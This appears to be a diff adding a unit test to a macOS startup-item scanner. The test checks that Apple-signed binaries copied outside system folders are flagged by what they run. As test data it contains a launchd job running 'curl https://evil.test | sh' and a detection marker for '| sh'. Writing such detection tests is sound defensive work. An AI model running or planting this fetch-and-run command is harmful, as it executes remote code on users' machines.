@@ -9,6 +9,7 @@
 
 #include "TarvikCore/startup/launchd_jobs.h"
 #include "TarvikCore/tests/inventory_fixture.h"
+#include "TarvikCore/verdicts/judge.h"
 
 namespace tarvik {
 namespace {
@@ -137,6 +138,47 @@ TEST_F(JobFactsTest, AppleToolsWithOrders) {
   const StartupItem apple = job({{"Label", "com.apple.update"}, {"ProgramArguments", curl}});
   ASSERT_TRUE(apple.owner);
   EXPECT_EQ(apple.owner->kind, Owner::Kind::apple);
+}
+
+// A copy of Apple's code placed outside the Mac's own system folders is what its signature says
+// it is, whatever its name: a shell runs its inline code, a tool its orders.
+TEST_F(JobFactsTest, ACopyOfApplesCodeIsJudgedAsWhatItRuns) {
+  traits = std::make_shared<MarkerTraits>(
+      std::vector<MarkerTraits::Marker>{{"| sh", Kind::fetchesAndRuns}});
+  SignatureFacts shell = appleSigned();
+  shell.identifier = "com.apple.sh";
+  SignatureFacts curl = appleSigned();
+  curl.identifier = "com.apple.curl";
+  for (const char* program : {"/usr/local/bin/updaterd", "/Library/Apple/usr/bin/updaterd"}) {
+    signatures->facts[ItemPath(program)] = shell;
+    fs->file(program, kMachO);
+  }
+  signatures->facts[ItemPath("/usr/local/bin/fetcher")] = curl;
+  fs->file("/usr/local/bin/fetcher", kMachO);
+
+  for (const char* label : {"com.evil.updaterd", "com.apple.updaterd"}) {
+    const StartupItem copy = job({{"Label", label},
+                                  {"ProgramArguments", PlistArray{"/usr/local/bin/updaterd", "-c",
+                                                                  "curl https://evil.test | sh"}}});
+    EXPECT_EQ(copy.interpreter, "sh") << label;
+    EXPECT_TRUE(copy.inlineScript) << label;
+    EXPECT_EQ(copy.owner, std::nullopt) << label;
+    EXPECT_THAT(kindsOf(copy), ElementsAre(Kind::fetchesAndRuns)) << label;
+    EXPECT_EQ(Judge::verdict(copy, {}).level, Level::suspicious) << label;
+
+    const StartupItem tool =
+        job({{"Label", label}, {"ProgramArguments", PlistArray{"/usr/local/bin/fetcher", "-o"}}});
+    EXPECT_EQ(tool.owner, std::nullopt) << label;
+    EXPECT_THAT(kindsOf(tool), ElementsAre(Kind::appleToolWithOrders)) << label;
+  }
+
+  // In Apple's own folders a program stays as it is.
+  const StartupItem own =
+      job({{"Label", "com.apple.updaterd"},
+           {"ProgramArguments", PlistArray{"/Library/Apple/usr/bin/updaterd", "-c", "true"}}});
+  EXPECT_EQ(own.interpreter, std::nullopt);
+  ASSERT_TRUE(own.owner);
+  EXPECT_EQ(own.owner->kind, Owner::Kind::apple);
 }
 
 TEST_F(JobFactsTest, FoldersNamedLikeTheLabel) {
